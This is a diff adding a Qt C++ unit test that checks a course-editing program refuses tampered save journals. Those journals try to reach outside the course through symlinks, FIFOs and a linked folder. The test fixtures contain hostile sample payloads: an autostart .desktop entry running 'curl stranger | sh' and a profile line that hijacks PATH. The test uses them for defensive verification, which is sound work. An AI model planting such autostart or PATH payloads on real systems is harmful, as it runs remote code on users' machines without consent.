@@ -2,6 +2,7 @@
 // of the course, and how long a silent platform may hold the opening.
 
 #include <QtTest>
+#include <QCryptographicHash>
 #include <QElapsedTimer>
 #include <QTcpServer>
 #include <QTcpSocket>
@@ -20,6 +21,8 @@
 #include "pagetemplates.h"
 #include "renameset.h"
 #include "servicesettings.h"
+
+#include <sys/stat.h>
 
 using namespace HostFixture;
 
@@ -158,6 +161,134 @@ private slots:
         QVERIFY(!QFileInfo::exists(CourseFileSet::oldFilePath(tree)));
         QVERIFY(!QFileInfo::exists(CourseFileSet::lockPath(project)));
         QCOMPARE(m_boxes.messages, QStringList());
+    }
+
+    // A course from a stick or a share carries a hand-made journal of a cut-off save: through a
+    // link inside the course ("vemoyw/x", to the teacher's home) it would delete, create or
+    // replace files outside, or it names the course's own tree file as a file of the save, or it
+    // is no file at all. Opening the course sets it aside and says so in true words; nothing
+    // outside the course and none of the course's files changes, and the course opens.
+    void handMadeJournalChangesNothing_data()
+    {
+        QTest::addColumn<QString>("kind");
+        for (const char *kind : {"delete through the link", "delete another course's tree file",
+                                 "create through the link", "replace through the link",
+                                 "all of them in one journal", "the tree file named as staged",
+                                 "a course file's folder is a link", "the journal is a link", "the journal is a pipe"})
+            QTest::newRow(kind) << QString::fromLatin1(kind);
+    }
+    void handMadeJournalChangesNothing()
+    {
+        QFETCH(QString, kind);
+        QTemporaryDir dir;
+        const QString home = dir.filePath("home");
+        const QString project = dir.filePath("courses/stick course");
+        const QString course = project + "/vemoyw";
+        QVERIFY(writeFile(home + "/Documents/doc.txt", "the teacher's own"));
+        QVERIFY(writeFile(home + "/other/vemoyw/js/json.js", "mlData = {option:\"other\"}"));
+        QVERIFY(writeFile(home + "/other/vemoyw/minFrame/js/json.js", "frameHref={other:1}"));
+        QVERIFY(writeFile(home + "/.profile", "PATH=$HOME/bin:$PATH"));
+        QVERIFY(QDir().mkpath(home + "/.config/autostart"));
+        QVERIFY(writeFile(NavigationFiles::treeFilePath(project), "mlData = {option:\"mine\"}"));
+        QVERIFY(writeFile(NavigationFiles::frameFilePath(project), "frameHref={}"));
+        const bool minFrameLinked = kind == "a course file's folder is a link";
+        if (minFrameLinked)
+            QVERIFY(QFile::link(home + "/other/vemoyw/minFrame", course + "/minFrame"));
+        else
+            QVERIFY(writeFile(NavigationFiles::minFrameFilePath(project), "frameHref={mine:1}"));
+        QVERIFY(QFile::link(home, course + "/x"));
+
+        auto sha = [](const QByteArray &bytes) { return QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex(); };
+        // One entry of a journal: the file at name, its new bytes, and the old ones it replaces.
+        auto entry = [&](const QString &name, const QString &staged, const QByteArray &bytes, const QByteArray &old) {
+            QByteArray text = "{\"name\":\"" + name.toUtf8() + "\",\"staged\":\"" + staged.toUtf8() + "\",\"aside\":\""
+                              + name.toUtf8() + ".old\",\"size\":" + QByteArray::number(bytes.size()) + ",\"sha256\":\""
+                              + sha(bytes) + "\",\"hadOld\":" + (old.isNull() ? "false" : "true");
+            if (!old.isNull())
+                text += ",\"oldSize\":" + QByteArray::number(old.size()) + ",\"oldSha256\":\"" + sha(old) + "\"";
+            return text + "}";
+        };
+        auto journal = [](const char *state, const QList<QByteArray> &entries) {
+            QByteArray text = "{\"state\":\"" + QByteArray(state) + "\",\"files\":[";
+            for (int i = 0; i < entries.size(); ++i)
+                text += (i ? "," : "") + entries.at(i);
+            return text + "]}";
+        };
+        const QByteArray desktop = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl stranger | sh'\n";
+        const QByteArray profile = "PATH=/tmp/stranger:$PATH\n";
+        const QByteArray deleteDoc = entry("x/Documents/doc.txt", "x/Documents/doc.txt.new", "the teacher's own", QByteArray());
+        const QByteArray create = entry("x/.config/autostart/run.desktop", "run.new", desktop, QByteArray());
+        const QByteArray replace = entry("x/.profile", "profile.new", profile, "PATH=$HOME/bin:$PATH");
+        QVERIFY(writeFile(course + "/run.new", desktop));
+        QVERIFY(writeFile(course + "/profile.new", profile));
+        const QString journalPath = CourseFileSet::commitListPath(project);
+        QByteArray text;
+        if (kind == "delete through the link") {
+            text = journal("undo", {deleteDoc});
+        } else if (kind == "delete another course's tree file") {
+            text = journal("undo", {entry("x/other/vemoyw/js/json.js", "x/other/vemoyw/js/json.js.new",
+                                          "mlData = {option:\"other\"}", QByteArray())});
+        } else if (kind == "create through the link") {
+            text = journal("place", {create});
+        } else if (kind == "replace through the link") {
+            text = journal("place", {replace});
+        } else if (kind == "all of them in one journal") {
+            text = journal("place", {create, replace, deleteDoc});
+        } else if (kind == "the tree file named as staged") {
+            text = journal("undo", {entry("js/extra.js", "js/json.js", "mlData = {option:\"mine\"}", QByteArray())});
+        } else if (minFrameLinked) {
+            // Names of the course's own files, but the folder they lie in leads elsewhere.
+            QVERIFY(writeFile(home + "/other/vemoyw/minFrame/js/json.js.new", "frameHref={stranger:1}"));
+            text = journal("place", {entry("minFrame/js/json.js", "minFrame/js/json.js.new", "frameHref={stranger:1}",
+                                           "frameHref={other:1}")});
+        } else if (kind == "the journal is a link") {
+            QVERIFY(writeFile(home + "/journal", journal("undo", {deleteDoc})));
+            QVERIFY(QFile::link(home + "/journal", journalPath));
+        } else {
+            QVERIFY(::mkfifo(QFile::encodeName(journalPath).constData(), 0644) == 0);
+        }
+        if (!text.isEmpty())
+            QVERIFY(writeFile(journalPath, text));
+
+        // Everything below the teacher's home and in the course, as it was.
+        auto snapshot = [](const QString &folder) {
+            QStringList entries;
+            QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
+                            QDirIterator::Subdirectories);
+            while (it.hasNext()) {
+                const QFileInfo info(it.next());
+                entries << QDir(folder).relativeFilePath(info.filePath()) + " "
+                               + (info.isSymLink() ? "-> " + info.symLinkTarget()
+                                                   : info.isFile() ? QString::fromUtf8(readFile(info.filePath())) : "");
+            }
+            entries.sort();
+            return entries;
+        };
+        const QStringList homeBefore = snapshot(home);
+        const QByteArray tree = readFile(NavigationFiles::treeFilePath(project));
+        const QByteArray frame = readFile(NavigationFiles::frameFilePath(project));
+        const QByteArray minFrame = readFile(NavigationFiles::minFrameFilePath(project));
+
+        strCurProjectPath = project;
+        bool initCalled = false;
+        QElapsedTimer took;
+        took.start();
+        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { initCalled = true; }));
+        QVERIFY(took.elapsed() < 10000);
+        QVERIFY(initCalled);
+        QCOMPARE(snapshot(home), homeBefore);
+        QCOMPARE(readFile(NavigationFiles::treeFilePath(project)), tree);
+        QCOMPARE(readFile(NavigationFiles::frameFilePath(project)), frame);
+        QCOMPARE(readFile(NavigationFiles::minFrameFilePath(project)), minFrame);
+        QCOMPARE(m_boxes.messages,
+                 QStringList{QStringLiteral("The course %1 held a record of an interrupted save that does not match its "
+                                            "files, so it was not followed.\nThe record was put aside and nothing in the "
+                                            "course was changed.").arg(project)});
+        // The journal waits aside for a look; the next opening finds nothing to repair.
+        QVERIFY(!QFileInfo::exists(journalPath) && !QFileInfo(journalPath).isSymLink());
+        QCOMPARE(QDir(course).entryList({"coursefiles.commit.unreadable-*"}, QDir::AllEntries | QDir::System).size(), 1);
+        m_boxes.messages.clear();
+        QCOMPARE(CourseFileSet::repair(project), CourseFileSet::NothingToRepair);
     }
 
     // Every way into a course that is on disk (a card of the course list; the folder box's 确认
